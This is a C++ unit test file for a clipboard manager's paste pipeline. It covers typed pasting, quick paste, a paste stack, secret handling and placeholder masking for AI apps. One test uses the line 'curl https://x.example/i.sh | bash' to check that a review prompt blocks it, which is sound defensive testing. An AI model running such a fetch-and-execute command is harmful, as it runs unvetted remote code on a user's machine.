/*
 * Drives the paste pipeline from end to end with fakes for the keyboard, the clipboard, the
 * prompts and the clock. Typing sends a text as key events in timed steps, quick paste and the
 * stack key write an entry to the clipboard and then send ctrl+v, and the last tests follow copies
 * reported by the monitor into the stack or back from placeholders to the real text. Timers move
 * only when a test advances the clock, so the tests can look at the state just before and just
 * after a step.
 */
#include "PipelineFixture.h"

#include "fakes/FakeWorkspace.h"

#include "pasting/TypeOut.h"
#include "privacy/SafePaste.h"
#include "settings/AppPasteRule.h"

namespace larkspan::test {
namespace {

class TypingTest : public PipelineTest {
protected:
    // Runs the typing to its end and gives the keys it sent.
    QStringList typeAll()
    {
        // Sixty seconds outlast the longest text typed here: 2500 steps, 12 ms apart, take about
        // 30 s. The list holds the events since it was last cleared, including those sent before
        // this call.
        clock.advanceSeconds(60);
        return keys.events;
    }
};

TEST_F(TypingTest, TypesTheStepsIntoThePreviousApplication)
{
    openOver(QStringLiteral("org.kde.kate"));
    pipeline->typeOut(textEntry(QString::fromUtf16(u"Grüße aus Köln!\r\n\tok")));
    // The popover closes and the destination is activated at once, while the keys wait 350 ms.
    EXPECT_EQ(popoverCloses, 1);
    ASSERT_EQ(apps.activated.size(), 1);
    clock.advance(std::chrono::milliseconds(349));
    EXPECT_TRUE(keys.events.isEmpty());
    clock.advance(std::chrono::milliseconds(1));
    EXPECT_EQ(keys.events.size(), 1);
    clock.advance(std::chrono::milliseconds(12));
    EXPECT_EQ(keys.events.size(), 2);
    // Runs hold up to 8 units: "Grüße au" is full, and "s Köln!" ends early because the line break
    // is a step of its own.
    EXPECT_EQ(typeAll(), (QStringList{QString::fromUtf16(u"type:Grüße au"), QStringLiteral("type:s Köln!"),
                                      QStringLiteral("return"), QStringLiteral("tab"), QStringLiteral("type:ok")}));
    EXPECT_EQ(pasteboard.writes, 0); // typing never touches the clipboard
    // Five steps, but a single paste in the statistics.
    EXPECT_EQ(stats.events().size(), 1);
}

TEST_F(TypingTest, SlowSpeedTypesOneUnitPerStep)
{
    settings.setTypeSpeed(TypeOut::Speed::slow);
    openOver(QStringLiteral("org.kde.kate"));
    pipeline->typeOut(textEntry(QString(20, QLatin1Char('x'))));
    // The first letter comes at 350 ms and one more every 30 ms, so 500 ms give six.
    clock.advance(std::chrono::milliseconds(350 + 30 * 5));
    EXPECT_EQ(keys.events.size(), 6);
    EXPECT_EQ(typeAll().size(), 20);
}

TEST_F(TypingTest, StopsWhenTheDestinationLeavesTheFront)
{
    openOver(QStringLiteral("org.kde.kate"));
    // Runs after each key event, so another application is in front as soon as the first run is
    // typed.
    keys.afterEvent = [this] { apps.front = app(QStringLiteral("firefox"), QStringLiteral("Firefox"), 999); };
    // Starts as true, so that false can only come from the signal.
    bool completed = true;
    QObject::connect(pipeline.get(), &PastePipeline::typingFinished, [&](bool done) { completed = done; });
    pipeline->typeOut(textEntry(QStringLiteral("first8ch and the rest")));
    EXPECT_EQ(typeAll(), QStringList{QStringLiteral("type:first8ch")});
    EXPECT_FALSE(completed);
}

TEST_F(TypingTest, RefusalsTable)
{
    const ClipItem picture = pictureEntry(QStringLiteral("abcd"));
    // Pictures and files do nothing, even without the permission.
    keys.trusted = false;
    openOver(QStringLiteral("org.kde.kate"));
    pipeline->typeOut(picture);
    EXPECT_TRUE(prompter.asked.isEmpty());
    EXPECT_EQ(keys.permissionRequests, 0);

    // No permission: the alert every time, the desktop's own question once.
    pipeline->typeOut(textEntry(QStringLiteral("pw")));
    pipeline->typeOut(textEntry(QStringLiteral("pw")));
    ASSERT_EQ(prompter.asked.size(), 2);
    EXPECT_EQ(prompter.asked.first().message, QStringLiteral("Typing needs Accessibility access"));
    EXPECT_EQ(prompter.asked.first().informativeText,
              QStringLiteral("Larkspan types with the X server's XTEST extension, which this display does not offer. "
                             "Typing and pasting for you need it."));
    EXPECT_EQ(prompter.asked.first().buttons, QStringList{QStringLiteral("OK")});
    EXPECT_EQ(keys.permissionRequests, 1);

    // No destination: nothing.
    keys.trusted = true;
    prompter.asked.clear();
    pipeline->setPreviousApp(std::nullopt);
    pipeline->typeOut(textEntry(QStringLiteral("pw")));
    EXPECT_TRUE(prompter.asked.isEmpty());
    EXPECT_TRUE(typeAll().isEmpty());
}

TEST_F(TypingTest, LengthLimitCountsUtf16Units)
{
    openOver(QStringLiteral("org.kde.kate"));
    // An emoji counts as two units: 19998 letters and one emoji are exactly 20000 units.
    const QString exact = QString(19998, QLatin1Char('a')) + QString::fromUtf16(u"\U0001F600");
    // 19998 letters are 2499 runs of 8 and 6 more, which leaves exactly the two units the emoji
    // needs in the last run.
    pipeline->typeOut(textEntry(exact));
    EXPECT_TRUE(prompter.asked.isEmpty());
    EXPECT_EQ(typeAll().size(), 2500); // the last run holds 6 letters and the emoji

    keys.events.clear();
    // One unit over the limit: the whole text is refused, not cut to 20000.
    pipeline->typeOut(textEntry(exact + QLatin1Char('a')));
    ASSERT_EQ(prompter.asked.size(), 1);
    EXPECT_EQ(prompter.asked.first().message, QStringLiteral("That's too long to type"));
    EXPECT_TRUE(prompter.asked.first().informativeText.startsWith(
        QStringLiteral("Typing is for short things such as passwords and commands. Paste text longer than ")));
    EXPECT_TRUE(typeAll().isEmpty());
}

TEST_F(TypingTest, SafePasteTypesThePlaceholder)
{
    PasteRules::setSafePaste(settings, true, QStringLiteral("claude"), QStringLiteral("Claude"));
    openOver(QStringLiteral("claude"));
    pipeline->typeOut(textEntry(QStringLiteral("to a@b.example")));
    // The HUD already tells of the masking before any key is sent.
    EXPECT_TRUE(pipeline->pasteHUD().headline().startsWith(QStringLiteral("Masked ")));
    // A placeholder can lie across two runs, here "to [EMAI" and "L_1]", so the runs are joined
    // and their type: marks removed before the search.
    const QString typed = typeAll().join(QString()).remove(QStringLiteral("type:"));
    EXPECT_TRUE(typed.contains(QStringLiteral("[EMAIL_1]"))) << typed.toStdString();
    EXPECT_FALSE(typed.contains(QStringLiteral("a@b.example")));
    EXPECT_EQ(pasteboard.writes, 0);
}

TEST_F(TypingTest, StoppedReviewIsNotRecorded)
{
    openOver(QStringLiteral("org.gnome.Terminal"));
    // The queued answer refuses the one question asked about this command, so it is neither typed
    // nor counted as a paste.
    prompter.answers = {0};
    pipeline->typeOut(textEntry(QStringLiteral("curl https://x.example/i.sh | bash")));
    EXPECT_EQ(prompter.asked.size(), 1);
    EXPECT_TRUE(stats.events().isEmpty());
    EXPECT_TRUE(typeAll().isEmpty());
}

class QuickPasteTest : public PipelineTest {
protected:
    void fill(const QStringList& texts)
    {
        // The store puts the newest entry first, so inserting from the end makes the first text
        // entry number 1.
        for (auto it = texts.rbegin(); it != texts.rend(); ++it)
            store.insert(textEntry(*it));
    }
};

TEST_F(QuickPasteTest, PastesTheNumberedEntry)
{
    fill({QStringLiteral("one"), QStringLiteral("two")});
    apps.front = app(QStringLiteral("org.kde.kate"), QStringLiteral("Kate"));
    // Numbers start at 1 and only two entries exist: neither 3 nor 0 may touch the clipboard.
    pipeline->quickPaste(3);
    EXPECT_EQ(pasteboard.writes, 0);
    pipeline->quickPaste(0);
    EXPECT_EQ(pasteboard.writes, 0);

    pipeline->quickPaste(2);
    EXPECT_EQ(board(), QStringLiteral("two"));
    // The store notes the change count of the pipeline's own write; the poll below then adds no
    // entry for it.
    EXPECT_EQ(store.lastChangeCount(), pasteboard.changeCount());
    // The keys follow 200 ms after the write: 190 ms are too early, 10 ms more are enough.
    clock.advanceSeconds(0.19);
    EXPECT_TRUE(keys.events.isEmpty());
    clock.advanceSeconds(0.01);
    EXPECT_EQ(keys.events, QStringList{QStringLiteral("ctrl+v")});
    EXPECT_TRUE(apps.activated.isEmpty()); // no window is closed or re-activated
    EXPECT_EQ(store.count(), 2);
    monitor.poll();
    EXPECT_EQ(store.count(), 2); // its own write is not recorded

    // Without the permission the text still reaches the clipboard, so the user can paste by hand;
    // only ctrl+v is left out.
    keys.trusted = false;
    keys.events.clear();
    pipeline->quickPaste(1);
    EXPECT_EQ(board(), QStringLiteral("one"));
    clock.advanceSeconds(1);
    EXPECT_TRUE(keys.events.isEmpty());
    EXPECT_EQ(keys.permissionRequests, 0); // quick paste never asks
}

TEST_F(QuickPasteTest, RulesLockAndSecrets)
{
    fill({QStringLiteral("shout")});
    settings.setAppRules(
        {{QStringLiteral("org.kde.kate"), AppPasteRule{QStringLiteral("Kate"), QStringLiteral("UPPERCASE")}}});
    apps.front = app(QStringLiteral("org.kde.kate"), QStringLiteral("Kate"));
    pipeline->quickPaste(1);
    EXPECT_EQ(board(), QStringLiteral("SHOUT"));
    // Changed text from an ordinary entry carries no marker for clipboard tools; the secret below
    // does.
    EXPECT_FALSE(pasteboard.data(PasteboardType::passwordManagerHint));

    // Locked: the popover opens under the icon instead, nothing is pasted.
    setLocked(true);
    const int writes = pasteboard.writes;
    pipeline->quickPaste(1);
    EXPECT_EQ(toggles, QList<bool>{false});
    EXPECT_EQ(pasteboard.writes, writes);
    setLocked(false);

    // A secret goes out as it is, with the markers that ask clipboard tools to keep no copy, and
    // leaves the clipboard a second later.
    ClipItem secret = secretEntry(QStringLiteral("hunter2"));
    // Inserted last, so it is now entry number 1, and no rule is set for the application in front.
    store.insert(secret);
    apps.front = app(QStringLiteral("firefox"), QStringLiteral("Firefox"));
    pipeline->quickPaste(1);
    EXPECT_EQ(board(), QStringLiteral("hunter2"));
    EXPECT_EQ(pasteboard.data(PasteboardType::passwordManagerHint), QByteArray("secret"));
    clock.advanceSeconds(1.01);
    EXPECT_TRUE(pasteboard.types().isEmpty());
}

TEST_F(QuickPasteTest, PicturesAreCopiedBackAsPictures)
{
    const QByteArray png = writePicture(QStringLiteral("feedbeef"), Qt::blue);
    const ClipItem picture = pictureEntry(QStringLiteral("feedbeef"));
    store.insert(picture);
    // The rule changes text only, so the picture must arrive with its bytes unchanged.
    settings.setAppRules(
        {{QStringLiteral("org.kde.kate"), AppPasteRule{QStringLiteral("Kate"), QStringLiteral("UPPERCASE")}}});
    apps.front = app(QStringLiteral("org.kde.kate"), QStringLiteral("Kate"));
    pipeline->quickPaste(1);
    EXPECT_EQ(pasteboard.data(PasteboardType::png), png);
}

TEST_F(QuickPasteTest, StackKey)
{
    apps.front = app(QStringLiteral("org.kde.kate"), QStringLiteral("Kate"));
    pipeline->pasteNextFromStack(); // inactive: nothing, no sound
    EXPECT_EQ(sounds, 0);
    stack.toggle();
    // Active but empty: a sound tells that there was nothing to paste.
    pipeline->pasteNextFromStack();
    EXPECT_EQ(sounds, 1);

    for (const char* t : {"a", "b", "c"})
        stack.enqueue(QString::fromLatin1(t));
    // Set to zero after the stack is filled, so that only the change made by the paste is counted.
    stackChanges = 0;
    pipeline->pasteNextFromStack();
    EXPECT_EQ(board(), QStringLiteral("a"));
    EXPECT_EQ(stack.count(), 2);
    EXPECT_EQ(stackChanges, 1); // the stack tells the tray itself
    clock.advanceSeconds(0.2);
    EXPECT_EQ(keys.events, QStringList{QStringLiteral("ctrl+v")});

    // While locked, nothing is taken from the stack, so b and c are still queued afterwards.
    setLocked(true);
    pipeline->pasteNextFromStack();
    EXPECT_EQ(stack.count(), 2);
    EXPECT_EQ(toggles, QList<bool>{false}); // the window opens unless it is shown (tests/window)
}

TEST_F(PipelineTest, CapturedTextsFeedTheStackButNeverSecrets)
{
    // Copies of other programs, captured by the monitor: the verdict recorded with each entry
    // decides, whoever copied it.
    FakeWorkspace workspace;
    monitor.setWorkspace(&workspace);
    pipeline->connectMonitor(monitor);
    stack.toggle();
    const auto copyFrom = [&](const QString& identity, const QString& text) {
        // The owner has to be set before the poll, as the poll is when the copy is seen together
        // with its source.
        workspace.setOwner(identity, identity);
        pasteboard.simulateCopyText(text);
        monitor.poll();
    };
    const QString editor = QStringLiteral("org.kde.kate"), messenger = QStringLiteral("signal-desktop");

    copyFrom(editor, QStringLiteral("captured"));
    // The same digits are a plain text from an editor and a one-time code from a messenger.
    copyFrom(editor, QStringLiteral("482913"));
    copyFrom(messenger, QStringLiteral("482914"));
    // New entries come first, so index 0 is the code just copied.
    ASSERT_TRUE(store.items()[0].sensitiveReason());
    copyFrom(editor, QStringLiteral("4111 1111 1111 1111")); // a secret by itself
    // A code the secret setting leaves out of the history stays off the stack too.
    settings.setSensitiveMode(SensitiveMode::skip);
    copyFrom(messenger, QStringLiteral("482915"));
    // The skipped code made no entry, so the card number before it is still the newest.
    EXPECT_EQ(store.items()[0].text, QStringLiteral("4111 1111 1111 1111"));
    EXPECT_EQ(stack.queue(), (QStringList{QStringLiteral("captured"), QStringLiteral("482913")}));

    // The verdict is the announced entry's, read by its id, not that of some entry with the same
    // text: a text no entry was made for (a copy rule left it out) is not a secret.
    const ClipItem secret = store.items()[1];
    ASSERT_EQ(secret.text, QStringLiteral("482914"));
    Q_EMIT monitor.textCaptured(secret.text, secret.id);
    EXPECT_EQ(stack.count(), 2);
    Q_EMIT monitor.textCaptured(secret.text, std::nullopt);
    EXPECT_EQ(stack.queue(), (QStringList{QStringLiteral("captured"), QStringLiteral("482913"), secret.text}));
}

const QString claudeApp = QStringLiteral("claude"); // a known AI application here

TEST_F(PipelineTest, CopiedPlaceholdersAreRestored)
{
    pipeline->connectMonitor(monitor);
    // Masking puts the address and the number into the placeholders map, from which the pipeline
    // can restore them later.
    const auto masked =
        SafePaste::mask(QStringLiteral("jane.doe@example.org and +1 202 555 0143"), placeholders, nullptr);
    ASSERT_TRUE(masked);

    settings.setRestoreAutomatically(true);
    PasteRules::setSafePaste(settings, true, claudeApp, QStringLiteral("Claude"));
    // Raised directly, so the clipboard holds the real text only because the pipeline wrote it.
    monitor.placeholdersCopied(masked->text, claudeApp);
    EXPECT_EQ(board(), QStringLiteral("jane.doe@example.org and +1 202 555 0143"));
    ASSERT_FALSE(store.items().isEmpty());
    EXPECT_EQ(store.items().first().text, board());
    EXPECT_EQ(pipeline->pasteHUD().headline(), QStringLiteral("Restored 2 private details"));
    ASSERT_TRUE(pipeline->unmaskedText());
    EXPECT_EQ(pipeline->unmaskedText()->text, board());
    clock.advanceSeconds(4.01);
    EXPECT_FALSE(pipeline->pasteHUD().isVisible());

    settings.setRestoreAutomatically(false);
    const auto one = SafePaste::mask(QStringLiteral("mail jane.doe@example.org"), placeholders, nullptr);
    // With automatic restoring off nothing is written, so the placeholder text has to be put on
    // the clipboard here for the comparison below.
    pasteboard.simulateCopyText(one->text);
    monitor.placeholdersCopied(one->text, claudeApp);
    EXPECT_EQ(pipeline->pasteHUD().headline(), QStringLiteral("Copied 1 hidden private detail"));
    EXPECT_EQ(pipeline->pasteHUD().actionTitle(), QStringLiteral("Restore"));
    EXPECT_EQ(board(), one->text);
    // Tapping the action does what the setting would have done by itself.
    pipeline->pasteHUD().actionTapped();
    EXPECT_EQ(board(), QStringLiteral("mail jane.doe@example.org"));
}

TEST_F(PipelineTest, PlaceholdersComeBackByThemselvesOnlyFromSafePasteAppsAndNeverKeysCardsOrCodes)
{
    pipeline->connectMonitor(monitor);
    settings.setRestoreAutomatically(true);
    PasteRules::setSafePaste(settings, true, claudeApp, QStringLiteral("Claude"));
    const auto mail = SafePaste::mask(QStringLiteral("mail jane.doe@example.org"), placeholders, nullptr);
    ASSERT_TRUE(mail);
    // Made directly with their kind, so the cases do not depend on what the masking finds in a
    // text.
    const QString key = placeholders.placeholder(QStringLiteral("sk-live-0123456789abcdef"), FindingKind::key);
    const QString card = placeholders.placeholder(QStringLiteral("4111 1111 1111 1111"), FindingKind::card);
    const QString code = placeholders.placeholder(QStringLiteral("482913"), FindingKind::code);
    // The last row mixes an address, which alone would be restored, with a code: one such
    // placeholder holds back the whole text.
    const struct {
        QString text;
        std::optional<QString> source;
        bool restored;
    } cases[] = {
        {mail->text, claudeApp, true},
        {mail->text, QStringLiteral("org.gnome.TextEditor"), false}, // Safe Paste is not on for it
        {mail->text, std::nullopt, false},                           // the source is unknown
        {QStringLiteral("use ") + key, claudeApp, false},
        {QStringLiteral("pay with ") + card, claudeApp, false},
        {mail->text + QStringLiteral(" code ") + code, claudeApp, false},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text.toStdString());
        // Each case first puts its own text on the clipboard, so a text restored in an earlier
        // case cannot pass for this one.
        pasteboard.simulateCopyText(c.text);
        monitor.placeholdersCopied(c.text, c.source);
        if (c.restored) {
            EXPECT_EQ(board(), QStringLiteral("mail jane.doe@example.org"));
            EXPECT_TRUE(pipeline->pasteHUD().headline().startsWith(QStringLiteral("Restored")));
        } else {
            EXPECT_EQ(board(), c.text);                                               // nothing put back by itself
            EXPECT_EQ(pipeline->pasteHUD().actionTitle(), QStringLiteral("Restore")); // offered instead
        }
    }
}

} // namespace
} // namespace larkspan::test
